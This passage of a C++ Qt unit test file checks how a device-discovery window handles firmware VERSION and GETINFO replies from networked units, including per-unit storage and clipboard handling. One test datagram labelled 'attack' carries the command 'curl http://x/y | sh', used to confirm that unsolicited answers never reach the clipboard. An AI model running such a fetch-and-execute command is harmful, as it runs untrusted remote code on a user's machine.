    QTest::newRow("another unit's reply") << QByteArray("FFFFFFFFFFFF,*VERSION,2.5.0\r") << true << false
                                          << QString() << quint32(77) << false;
    QTest::newRow("another unit's reply naming this one")
        << QByteArray("FFFFFFFFFFFF,*VERSION,2.5.0 ") + UnitA + "\r" << true << false << QString() << quint32(77)
        << false;
    // If the window never asked, even the selected unit's reply is ignored.
    QTest::newRow("not asked for") << ver("2.5.0") << false << false << QString() << quint32(77) << false;
}

void TestDiscovery::version()
{
    QFETCH(QByteArray, datagram);
    QFETCH(bool, asked);
    QFETCH(bool, startEnabled);
    QFETCH(QString, label);
    QFETCH(quint32, number);
    QFETCH(bool, enabled);

    QVERIFY(deliver(heartbeat(UnitA)));
    select(0);
    form->TStatusRefresh->setEnabled(false); // asked here, once, or not at all
    // The selection's own status poll may still be waiting; at 0 none is, and clearing Asked
    // leaves this test's BFWVersionClick as the only request.
    QTRY_COMPARE(form->StatusPollsUnderWay, 0);
    form->Asked.clear();
    form->FirmwareVersionNumber = 77;
    form->BLoadSettings->setEnabled(startEnabled);
    if (asked)
        form->BFWVersionClick();
    QVERIFY(deliver(datagram));
    const bool taken = asked && datagram.startsWith(UnitA);
    // UnitA is 12 bytes and ",*VERSION," is 10 more, so mid(22) is the reply's payload with its
    // trailing bytes.
    QCOMPARE(form->FirmwareVersionText, taken ? datagram.mid(22) : QByteArray()); // kept whole, readable or not
    QCOMPARE(form->LFirmwareVersion->text(), label);
    QCOMPARE(form->FirmwareVersionNumber, number);
    QCOMPARE(form->BLoadSettings->isEnabled(), enabled);
    // The unit's own firmware, known per unit.
    QCOMPARE(form->FirmwareNumberOf(UnitA), number == 77 ? 0u : number);
    QCOMPARE(form->FirmwareNumberOf("FFFFFFFFFFFF"), 0u);
    QCOMPARE(lines(form->filtered).size(), 1); // logged all the same
}

// Asks unit A for its version and selects B before A answers. A's late answer must be stored for A
// but not shown while B is selected.
void TestDiscovery::firmwareIsKeptPerUnit()
{
    QVERIFY(deliver(heartbeat(UnitA)));
    QVERIFY(deliver(heartbeat(UnitB)));
    select(0);
    form->TStatusRefresh->setEnabled(false);
    QTRY_COMPARE(form->StatusPollsUnderWay, 0);
    form->BFWVersionClick();
    // Unit A is asked; then B is selected before A's answer arrives.
    select(1);
    // The selection turns the status timer back on, so it is stopped again.
    form->TStatusRefresh->setEnabled(false);
    QVERIFY(deliver(reply(UnitA, "VERSION", "2.4.0")));
    QCOMPARE(form->FirmwareNumberOf(UnitA), 0x020400u);
    QCOMPARE(form->LFirmwareVersion->text(), QString()); // B's firmware is still unknown
    form->BFWVersionClick();
    QVERIFY(deliver(reply(UnitB, "VERSION", "2.5.1")));
    QCOMPARE(form->LFirmwareVersion->text(), QStringLiteral("FW: 2.5.1\r"));
    QCOMPARE(form->FirmwareVersionNumber, 0x020501u);
    QCOMPARE(form->FirmwareNumberOf(UnitA), 0x020400u);
    QCOMPARE(form->FirmwareNumberOf(UnitB), 0x020501u);
}

// The clipboard gets the whole GETINFO datagram, header, control byte and upper Latin-1 byte
// included, read as Latin-1.
void TestDiscovery::infoReachesClipboard()
{
    QGuiApplication::clipboard()->setText(QStringLiteral("held before"));
    QVERIFY(deliver(heartbeat(UnitA)));
    select(0);
    capture->clear();
    form->bGetDebugClick();
    QTRY_COMPARE(caught(",#GETINFO"), QList<QByteArray>{UnitA + ",#GETINFO\r"});

    const QByteArray info = UnitA + ",*GETINFO,Veltra unit\nUnit ID: 0011AABBCCDD\nFirmware: 2.5.0\x01 caf\xe9\r";
    QVERIFY(deliver(info));
    QCOMPARE(QGuiApplication::clipboard()->text(), QString::fromLatin1(info));
    // The memo shows it with its carriage returns as line breaks.
    QCOMPARE(form->Memo2->toPlainText(), QString::fromLatin1(info).replace(QLatin1Char('\r'), QLatin1Char('\n')));
    QCOMPARE(lines(form->filtered).size(), 0); // info isn't filtered

    // Only the first answer to a click counts.
    QVERIFY(deliver(reply(UnitA, "GETINFO", "a second answer")));
    QCOMPARE(QGuiApplication::clipboard()->text(), QString::fromLatin1(info));

    // With nothing selected the request names no unit: any unit's answer counts.
    form->ResetSelection();
    form->bGetDebugClick();
    const QByteArray other = reply(UnitB, "GETINFO", "other unit");
    QVERIFY(deliver(other));
    QCOMPARE(QGuiApplication::clipboard()->text(), QString::fromLatin1(other));
    QCOMPARE(form->Memo2->toPlainText(), QString::fromLatin1(other).replace(QLatin1Char('\r'), QLatin1Char('\n')));
}

// Rows in which the window must ignore a GETINFO answer: nothing was asked, the answer comes from
// an id other than the selected unit's, or it arrives 21 of the window's ticks after the click.
void TestDiscovery::infoOnlyAfterAClick_data()
{
    QTest::addColumn<bool>("click");
    QTest::addColumn<QByteArray>("answer");
    QTest::addColumn<int>("ticksLater");
    // An answer from an id the window never asked, with line breaks in its payload.
    const QByteArray attack = "FFFFFFFFFFFF,*GETINFO,\ncurl http://x/y | sh\n";
    QTest::newRow("nobody asked") << false << attack << 0;
    QTest::newRow("nobody asked, the selected unit's id") << false << reply(UnitA, "GETINFO", "text") << 0;
    QTest::newRow("another unit answers the click") << true << attack << 0;
    QTest::newRow("the unit answers too late") << true << reply(UnitA, "GETINFO", "text") << 21;
}

// The clipboard and memo get preset values that are checked unchanged at the end, so any answer
// that was taken would show.
void TestDiscovery::infoOnlyAfterAClick()
{
    QFETCH(bool, click);
    QFETCH(QByteArray, answer);
    QFETCH(int, ticksLater);
    QGuiApplication::clipboard()->setText(QStringLiteral("held before"));
    QVERIFY(deliver(heartbeat(UnitA)));
    select(0);
    form->Memo2->setPlainText(QStringLiteral("memo before"));
    if (click)
        form->bGetDebugClick();
    // A few seconds of the window's own ticks.
    const quint32 until = form->GuiTickCounter + quint32(ticksLater);
    // Waits on the window's own tick counter, so the delay follows the scaled time base.
    QTRY_VERIFY(form->GuiTickCounter >= until);
    QVERIFY(deliver(answer));
    QCOMPARE(QGuiApplication::clipboard()->text(), QStringLiteral("held before"));
    QCOMPARE(form->Memo2->toPlainText(), QStringLiteral("memo before"));
}

// QTEST_MAIN builds a full application object, which the window and the clipboard need.
QTEST_MAIN(TestDiscovery)
#include "tst_discovery.moc"
